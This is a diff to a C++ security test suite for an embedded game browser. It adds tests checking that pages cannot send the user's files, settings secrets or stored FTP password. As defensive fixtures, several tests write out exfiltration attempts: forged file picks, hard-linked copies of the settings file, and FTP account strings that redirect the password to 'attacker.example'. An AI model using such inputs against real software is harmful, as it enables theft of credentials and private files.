@@ -4,22 +4,30 @@
 // password or the access key into a request or into s.log.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cstdio>
+#include <cstring>
 #include <filesystem>
 #include <functional>
+#include <random>
 #include <string>
 #include <vector>
 
 #include "host/engine.h"
 #include "host/heap.h"
 #include "messaging/debug_log.h"
+#include "outside/engine_host/gp_format.h"
 #include "platform/clock.h"
 #include "platform/crypto.h"
 #include "platform/testing.h"
+#include "sxpbrowser/commands/callback_registry.h"
 #include "sxpbrowser/commands/picked_files.h"
 #include "sxpbrowser/commands/run_command.h"
 #include "sxpbrowser/commands/tests/commands_fixture.h"
+#include "sxpbrowser/elements/element_fbrowse.h"
+#include "sxpbrowser/elements/element_registry.h"
 #include "sxpbrowser/library.h"
+#include "sxpbrowser/pages/page_box.h"
 #include "sxpbrowser/transfers/downloads.h"
 #include "sxpbrowser/transfers/ftp_upload.h"
 #include "sxpbrowser/transfers/tests/upload_recorder.h"
@@ -177,7 +185,7 @@ TEST_F(SideDoorsTest, LinksLeadingOutOfTheGameFolderAreRefusedByEveryCommand) {
   EXPECT_EQ(ReadBytes(Cache("joined.txt")), "cached");  // each source joined once
 }
 
-TEST_F(SideDoorsTest, APageAttachesOnlyCachedFilesAndFilesTheUserPicked) {
+TEST_F(SideDoorsTest, APageAttachesGameFilesAndFilesTheUserPicked) {
   WriteBytes(dir_ / "root" / "drive_c" / "Docs" / "picked.txt", "picked-bytes");
   WriteBytes(dir_ / "root" / "drive_c" / "Docs" / "other.txt", "other-bytes");
   WriteBytes(dir_ / "Internet" / "game.ini", "settings-bytes");
@@ -192,8 +200,9 @@ TEST_F(SideDoorsTest, APageAttachesOnlyCachedFilesAndFilesTheUserPicked) {
       {"C:/Docs/picked.txt", "picked-bytes", true},
       {"C:/Docs/other.txt", "other-bytes", false},      // named by the page, never picked
       {"C:\\Docs\\picked.txt", "picked-bytes", false},  // not the path the user picked
-      {"Internet\\game.ini", "settings-bytes", false},  // the game's own files
-      {"data\\a.txt", "inside", false},
+      {"Internet\\game.ini", "settings-bytes", true},   // the game's own files
+      {"data\\a.txt", "inside", true},
+      {"gamelnk\\secret.txt", kOutsideBytes, false},  // a link out of the game folder
   };
   for (const auto& c : cases) {
     Server().requests.clear();
@@ -202,6 +211,121 @@ TEST_F(SideDoorsTest, APageAttachesOnlyCachedFilesAndFilesTheUserPicked) {
     EXPECT_EQ(Sent(c.bytes), c.sent) << c.value;
   }
   ForgetPickedFiles();
+}
+
+// The service cannot pick a file for the user: it names the user's documents as a file browser's
+// folder, calls the browser's list callback for a file there and attaches the path. Then the
+// user clicks the same way through the list, as the engine reports the clicks, and the page may
+// send what the user picked.
+TEST_F(SideDoorsTest, AForgedPickSendsNothingAndTheUsersPickIsSent) {
+  platform::clock::FakeTicks ticks(1000);
+  // The user's drives lie outside the game folder.
+  TempDir drives;
+  ScopedEnv root("CASTELLAN_ROOT", drives.path().string());
+  WriteBytes(drives / "drive_c" / "Users" / "Player" / "Documents" / "diary.txt", "DIARY-BYTES");
+  WriteBytes(dir_ / "Interface" / "LongBox0.gp",
+             engine_host::gp::Encode({{100, 20, std::vector<std::uint16_t>(2000, 1)}}));
+  struct Elements {
+    Elements() { BuildElementRegistry(); }
+    ~Elements() {
+      FreeElementRegistry();
+      ForgetPickedFiles();
+      FileBrowser_Forget();
+    }
+  } elements;
+  const std::string id = std::to_string(RegisterCallback(FileBrowser_OnCommand));
+  ZepPage* page = browser_->CurrentPage();
+  page->source = HeapCopy(
+      "#ebox[%top](x:0,y:0,x1:299,y1:29)#cbb[%drv](%top[x:0,y:0,w:100,h:20],{%x})"
+      "#ebox[%files](x:0,y:30,x1:639,y1:479)"
+      "#fbrowse({%folder}{%path}{%fname},%drv,%files,*.*)\n<%files>\n<%files>\n");
+  page->sourceCapacity = static_cast<int>(std::strlen(page->source)) + 1;
+  const auto frames = [&](int count) {
+    for (int i = 0; i < count; ++i) {
+      ticks.Advance(20);
+      ProcessSXP(2, nullptr);
+    }
+  };
+  frames(4);  // parsed, the list written and loaded
+  ASSERT_NE(Source(page).find("LW_proc&" + id + "&chdir&Users"), std::string::npos) << Source(page);
+
+  const fs::path list = Cache("tempzep_files.zep");
+  Answer("TW|LW_gvar&%folder&C:\\5CUsers\\5CPlayer\\5CDocuments&25");
+  Answer(("TW|LW_proc&" + id + "&file&diary.txt&25").c_str());
+  Answer("TW|LW_show&<%files>\\0A<%files>&25");  // the page rebuilt with the named folder
+  frames(3);
+  for (const char* entry : {"chdir&Users", "chdir&Player", "chdir&Documents", "file&diary.txt"}) {
+    Answer(("TW|LW_proc&" + id + "&" + entry + "&25").c_str());
+    frames(3);
+  }
+  Answer("TW|LW_gvar&%path&C:/Users/Player/Documents/diary.txt&25");
+  Answer("TW|LW_time&0&com:TW\\7Cup\\26<@%path>&25");
+  frames(2);
+  EXPECT_EQ(ReadBytes(list).find("diary"), std::string::npos) << ReadBytes(list);
+  EXPECT_FALSE(Sent("DIARY-BYTES"));
+  ASSERT_TRUE(Sent("<@%path>"));  // the timer's request went, its reference as it was
+
+  // The user clicks through the list's links.
+  for (const char* entry : {"chdir&Users", "chdir&Player", "chdir&Documents", "file&diary.txt"}) {
+    SCOPED_TRACE(entry);
+    const std::string command = "LW_proc&" + id + "&" + entry;
+    SimpleDialog* link = nullptr;
+    for (int b = 0; b < page->boxCount && link == nullptr; ++b) {
+      PageBox* box = page->boxes[b];
+      for (int w = 0; w < BoxWidgetCount(box); ++w) {
+        SimpleDialog* widget = box->dialogs->widgets[w];
+        if (widget != nullptr && widget->text != nullptr && command == widget->text) link = widget;
+      }
+    }
+    ASSERT_NE(link, nullptr) << Source(page);
+    link->on_click(link);
+    frames(3);
+  }
+  EXPECT_STREQ(browser_->FindPageVariable("%path"), "C:/Users/Player/Documents/diary.txt");
+  Answer("TW|LW_time&0&com:TW\\7Cup\\26<@%path>&25");
+  frames(2);
+  EXPECT_TRUE(Sent("DIARY-BYTES"));
+}
+
+// What pages send every day goes out with the secrets of a real set-up in place: digests, GUIDs,
+// a long hexadecimal text, numbers and dates that hold a short access key, and the publisher's
+// update key, which is public. Only the short access key itself, as a whole argument, is kept.
+TEST_F(SideDoorsTest, EverydayTrafficAndThePublicKeyGoOut) {
+  std::mt19937_64 random(42);  // fixed: the same texts every run
+  const auto hex = [&](std::size_t length) {
+    std::string text(length, '0');
+    for (char& c : text) c = "0123456789abcdef"[random() % 16];
+    return text;
+  };
+  const std::string update_key = hex(64);
+  WriteBytes(dir_ / "Internet" / "transfer.ini",
+             "UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword qk7rm2xv9tnw\n"
+             "UploadHosts ftp.mirror.example\nUpdateKey " +
+                 update_key + "\n");
+  Answer("TW|LW_key&2024&25");
+  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:be4fad92kq7x@ftp.mirror.example/d&25");
+  WriteBytes(Cache("key.txt"), update_key);
+
+  std::vector<std::string> texts = {update_key, hex(1 << 20), "2024-12-18", "120241", "x2024"};
+  for (int i = 0; i < 2000; ++i) {
+    texts.push_back(hex(64));  // a SHA-256 digest
+    std::string guid = hex(32);
+    for (std::size_t at : {8, 13, 18, 23}) guid.insert(at, 1, '-');
+    texts.push_back(guid);
+  }
+  for (const std::string& text : texts) {
+    RunCommand(browser_, ("TW|put&" + text).c_str());
+    ASSERT_TRUE(Sent(text)) << text.substr(0, 80);
+    Server().requests.clear();
+    // No answer comes: the requests are closed so that the pending list never fills.
+    while (!Router().pending().empty()) Router().CloseRequest(Router().pending().front().routerId);
+  }
+  RunCommand(browser_, "TW|LW_gvar&%f&Internet\\5CCash\\5Ckey.txt");
+  RunCommand(browser_, "TW|put&<@%f>");
+  EXPECT_TRUE(Sent(update_key));
+  Server().requests.clear();
+  RunCommand(browser_, "TW|put&2024");
+  EXPECT_FALSE(Sent("2024"));
 }
 
 TEST_F(SideDoorsTest, APageCannotSendOrLogTheSecrets) {
@@ -254,11 +378,11 @@ TEST_F(SideDoorsTest, APageCannotSendOrLogTheSecrets) {
   _ExFree(unpacked);
   EXPECT_EQ(packed, "");  // both files hold a secret
 
-  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99", key_hex.c_str()})
+  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99"})
     EXPECT_FALSE(Sent(secret)) << secret;
   const std::string log = ReadBytes(dir_ / "s.log");
   ASSERT_NE(log.find("leak"), std::string::npos) << log;
-  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99", key_hex.c_str()})
+  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99"})
     EXPECT_EQ(log.find(secret), std::string::npos) << secret << "\n" << log;
   EXPECT_NE(log.find("me:***@ftp.mirror.example/d/"), std::string::npos) << log;
 }
@@ -337,11 +461,25 @@ TEST_F(SecretFilesTest, NoCommandReadsShowsJoinsPacksAttachesOrUploadsTheSetting
       SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\" + name);
       Answer("TW|LW_upload&25");
     }
-    // And the settings by their own name, from the game folder.
-    Answer("TW|LW_file&Internet\\5Ctransfer.ini&25");
-    Answer("TW|LW_compress&q.pak&Internet/transfer.ini&25");
-    SetCookie("%GV_VE_UPLOAD", "Internet\\transfer.ini");
-    Answer("TW|LW_upload&25");
+    // And named from the game folder, whose other files are the page's: the settings by their
+    // own name in any case, a second name and a copy of them elsewhere, and the user's key.
+    fs::create_hard_link(dir_ / "Internet" / "transfer.ini", dir_ / "settings.bak");
+    WriteBytes(dir_ / "Save" / "notes.txt", ReadBytes(dir_ / "Internet" / "transfer.ini"));
+    (void)platform::crypto::Protect("the key file exists");
+    const fs::path key = fs::relative(platform::crypto::KeyFile(), dir_.path());
+    ASSERT_EQ(key.string().find(".."), std::string::npos) << key;  // inside, for the test
+    const std::vector<std::string> game_names = {"Internet/transfer.ini", "INTERNET/Transfer.INI",
+                                                 "settings.bak", "Save/notes.txt",
+                                                 key.generic_string()};
+    for (const std::string& name : game_names) {
+      SCOPED_TRACE(name);
+      Answer(("TW|LW_file&" + name + "&25").c_str());
+      Answer(("TW|LW_compress&q.pak&" + name + "&25").c_str());
+      RunCommand(browser_, ("TW|LW_gvar&%f&" + name).c_str());
+      RunCommand(browser_, "TW|leak&<@%f>");
+      SetCookie("%GV_VE_UPLOAD", name);
+      Answer("TW|LW_upload&25");
+    }
   });
   EXPECT_TRUE(ended) << "a command waited for a writer of the pipe";
 
@@ -356,6 +494,10 @@ TEST_F(SecretFilesTest, NoCommandReadsShowsJoinsPacksAttachesOrUploadsTheSetting
   EXPECT_FALSE(holds_either(ReadBytes(Cache("joined.txt"))));
   EXPECT_FALSE(holds_either(Unpacked("p.pak")));
   EXPECT_FALSE(holds_either(Unpacked("q.pak")));
+  const std::string user_key = ReadBytes(platform::crypto::KeyFile());
+  for (const std::string& request : Server().requests)
+    EXPECT_EQ(request.find(user_key), std::string::npos);
+  EXPECT_EQ(Source(browser_->CurrentPage()).find(user_key), std::string::npos);
   EXPECT_EQ(Uploads(), std::vector<std::string>{});
   // Nothing a page was refused was deleted either.
   EXPECT_TRUE(fs::exists(Cache("ini.copy")));
@@ -433,6 +575,48 @@ TEST_F(SecretFilesTest, AServicePageNeverShowsTheUploadAccountNorLeavesItInTheCa
   Answer("TW|LW_upload&25");
   EXPECT_EQ(Uploads(),
             std::vector<std::string>{"ftp.castellan.example me Ftp-55xy d Internet\\Cash\\a.txt"});
+}
+
+TEST_F(SecretFilesTest, NoAnswerUnmasksTheStoredFtpPassword) {
+  platform::clock::FakeTicks ticks(1000);
+  WriteBytes(dir_ / "dolog.dat", "");
+  messaging::GlobalLog().CheckSwitch();
+  // Accounts a service sets so that the page would show the stored password ("Ftp-77zq") in
+  // clear, or send it to a host of its choice; then a timer of the page sends what it holds.
+  const char* accounts[] = {
+      "a:x@h/:***@",
+      "a:x@ftp.castellan.example/:***@",
+      "a:x@ftp.castellan.example\\5C:***@",
+      "me:***@attacker.example/d",
+      "me:***@ftp.castellan.example/d@attacker.example/",
+      "me:***:x@ftp.castellan.example/d",
+  };
+  for (const char* account : accounts) {
+    SCOPED_TRACE(account);
+    SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
+    Answer((std::string("TW|LW_gvar&%GV_VE_FTP_NAME&") + account + "&25").c_str());
+    const std::string shown = browser_->FindPageVariable("%GV_VE_FTP_NAME");
+    EXPECT_EQ(shown.find("77zq"), std::string::npos) << shown;
+    Answer("TW|LW_time&0&com:TW\\7Cleak\\26<%GV_VE_FTP_NAME>&25");
+    ticks.Advance(1);
+    browser_->CurrentPage()->Process();
+    Answer("TW|LW_upload&25");
+  }
+  // Each timer sent its request, with nothing of the password in it.
+  EXPECT_EQ(std::count_if(Server().requests.begin(), Server().requests.end(),
+                          [](const std::string& r) { return r.find("leak") != std::string::npos; }),
+            std::ssize(accounts));
+  EXPECT_FALSE(Sent("77zq"));
+  EXPECT_EQ(Uploads(), std::vector<std::string>{});
+  EXPECT_EQ(ReadBytes(dir_ / "s.log").find("77zq"), std::string::npos);
+
+  // The account the user keeps, with the folder a page changes, still uploads with it.
+  SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
+  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:***@ftp.castellan.example/d&25");
+  EXPECT_STREQ(browser_->FindPageVariable("%GV_VE_FTP_NAME"), "me:***@ftp.castellan.example/d");
+  Answer("TW|LW_upload&25");
+  EXPECT_EQ(Uploads(),
+            std::vector<std::string>{"ftp.castellan.example me Ftp-77zq d Internet\\Cash\\a.txt"});
 }
 
 }  // namespace
